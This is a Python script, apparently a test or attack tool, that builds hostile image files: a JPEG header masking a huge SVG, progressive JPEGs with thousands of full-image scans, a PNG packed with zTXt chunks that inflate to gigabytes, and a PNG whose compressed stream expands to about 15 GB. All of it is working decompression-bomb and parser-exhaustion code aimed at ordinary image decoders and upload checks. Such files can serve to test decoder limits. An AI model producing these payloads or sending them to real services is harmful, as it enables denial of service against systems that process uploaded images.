#!/usr/bin/env python3
"""Pictures that pass a check of their header and still cost the decoder:

    hostile_picture.py polyglot PATH      a JPEG header claiming 257 x 257,
                                          followed by an SVG of 12,000 x 12,000
                                          (about 500 bytes);
    hostile_picture.py scans PATH COUNT   a progressive JPEG of 4096 x 4096
                                          grey pixels with COUNT scans, each
                                          visiting every block again;
    hostile_picture.py scan-gap PATH COUNT
                                          the same with a zero byte between
                                          its Huffman tables and its first
                                          scan, which libjpeg skips;
    hostile_picture.py png-text PATH      a 1 x 1 PNG after 2,000 zTXt chunks
                                          that each inflate to 7.9 MB, its
                                          IDAT checksum wrong (15.6 MB);
    hostile_picture.py png-tail PATH      a 16 x 16 PNG whose compressed
                                          stream goes on with about 15 GB of
                                          zeros after its rows (16 MB)."""
import struct
import sys
import zlib


def segment(marker, payload):
    return b"\xff" + bytes([marker]) + struct.pack(">H", len(payload) + 2) + payload


def frame(sof, width, height):
    # 8 bits, one grey component, sampling 1x1, quantisation table 0.
    return segment(sof, struct.pack(">BHHB", 8, height, width, 1) + b"\x01\x11\x00")


def polyglot():
    # No zero byte before the SVG, or a sniffer reading text would stop
    # there: 257 x 257, table 1, and a frame segment 267 bytes long whose
    # rest is the SVG's first part.
    svg = (b'<svg xmlns="http://www.w3.org/2000/svg" width="12000" height="12000">'
           b'<rect width="12000" height="12000" fill="#c00"/>'
           b'<circle cx="6000" cy="6000" r="5000" fill="#0c0"/></svg>\n')
    data = b"\xff\xd8\xff\xc0\x01\x0b\x08\x01\x01\x01\x01\x01\x01\x11\x01" + svg
    return data + b" " * max(0, 506 - len(data))


class Bits:
    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.n = 0

    def put(self, value, length):
        for i in range(length - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.n += 1
            if self.n == 8:
                self.out.append(self.acc)
                if self.acc == 0xFF:
                    self.out.append(0)  # byte stuffing
                self.acc = self.n = 0

    def bytes(self):
        if self.n:
            self.put((1 << (8 - self.n)) - 1, 8 - self.n)  # pad with ones
        return bytes(self.out)


def one_symbol_table(table_class, symbol):
    # A Huffman table holding one code of length 1 for the symbol.
    counts = bytes([1] + [0] * 15)
    return segment(0xC4, bytes([table_class << 4]) + counts + bytes([symbol]))


def scans(count, gap=b""):
    width = height = 4096
    blocks = (width // 8) * (height // 8)
    data = bytearray(b"\xff\xd8")
    data += segment(0xDB, b"\x00" + bytes([1] * 64))
    data += frame(0xC2, width, height)
    data += one_symbol_table(0, 0x00)  # DC: difference category 0
    data += one_symbol_table(1, 0xE0)  # AC: a run of end-of-bands, 14 more bits
    data += gap
    # The first scan: every block's DC coefficient, all zero.
    data += segment(0xDA, b"\x01\x01\x00\x00\x00\x00")
    bits = Bits()
    for _ in range(blocks):
        bits.put(0, 1)
    data += bits.bytes()
    # Then the same AC band again and again, each scan one run of empty
    # blocks after another: cheap to store, a pass over every block to read.
    bits = Bits()
    for _ in range(blocks // (1 << 14)):  # runs of 16,384 blocks: no extra bits set
        bits.put(0, 1)
        bits.put(0, 14)
    ac = segment(0xDA, b"\x01\x01\x00\x01\x3f\x00") + bits.bytes()
    for _ in range(count):
        data += ac
    data += b"\xff\xd9"
    return bytes(data)


def png_chunk(kind, data, bad_crc=False):
    crc = zlib.crc32(kind + data) ^ (1 if bad_crc else 0)
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", crc)


def png_start(side):
    return b"\x89PNG\r\n\x1a\n" + png_chunk(b"IHDR", struct.pack(">IIBBBBB", side, side, 8, 6, 0, 0, 0))


def png_rows(side):
    # Each row after its filter byte (none).
    return b"".join(b"\x00" + b"".join(bytes([16 * x % 256, 16 * y % 256, 0x80, 0xFF]) for x in range(side))
                    for y in range(side))


def png_text():
    text = png_chunk(b"zTXt", b"Comment\x00\x00" + zlib.compress(bytes(7_900_000), 9))
    return (png_start(1) + text * 2000 + png_chunk(b"IDAT", zlib.compress(png_rows(1)), bad_crc=True) +
            png_chunk(b"IEND", b""))


def png_tail():
    # Raw deflate pieces ending at full flushes, so that the piece of zeros
    # refers to nothing before it and can be repeated.
    rows = png_rows(16)
    z = zlib.compressobj(9, zlib.DEFLATED, -15)
    head = z.compress(rows) + z.flush(zlib.Z_FULL_FLUSH)
    zeros = 1 << 20
    tail = z.compress(bytes(zeros)) + z.flush(zlib.Z_FULL_FLUSH)
    end = z.flush(zlib.Z_FINISH)
    repeats = (16_000_000 - 4096) // len(tail)
    # Adler-32 over the zeros as well: the first sum stays, the second grows
    # by it once a byte.
    adler = zlib.adler32(rows)
    a, b = adler & 0xFFFF, adler >> 16
    b = (b + a * zeros * repeats) % 65521
    stream = b"\x78\xda" + head + tail * repeats + end + struct.pack(">I", (b << 16) | a)
    idat = b"".join(png_chunk(b"IDAT", stream[i:i + 65536]) for i in range(0, len(stream), 65536))
    return png_start(16) + idat + png_chunk(b"IEND", b"")


if __name__ == "__main__":
    kind, path = sys.argv[1], sys.argv[2]
    makers = {
        "polyglot": polyglot,
        "scans": lambda: scans(int(sys.argv[3])),
        "scan-gap": lambda: scans(int(sys.argv[3]), gap=b"\x00"),
        "png-text": png_text,
        "png-tail": png_tail,
    }
    content = makers[kind]()
    with open(path, "wb") as f:
        f.write(content)
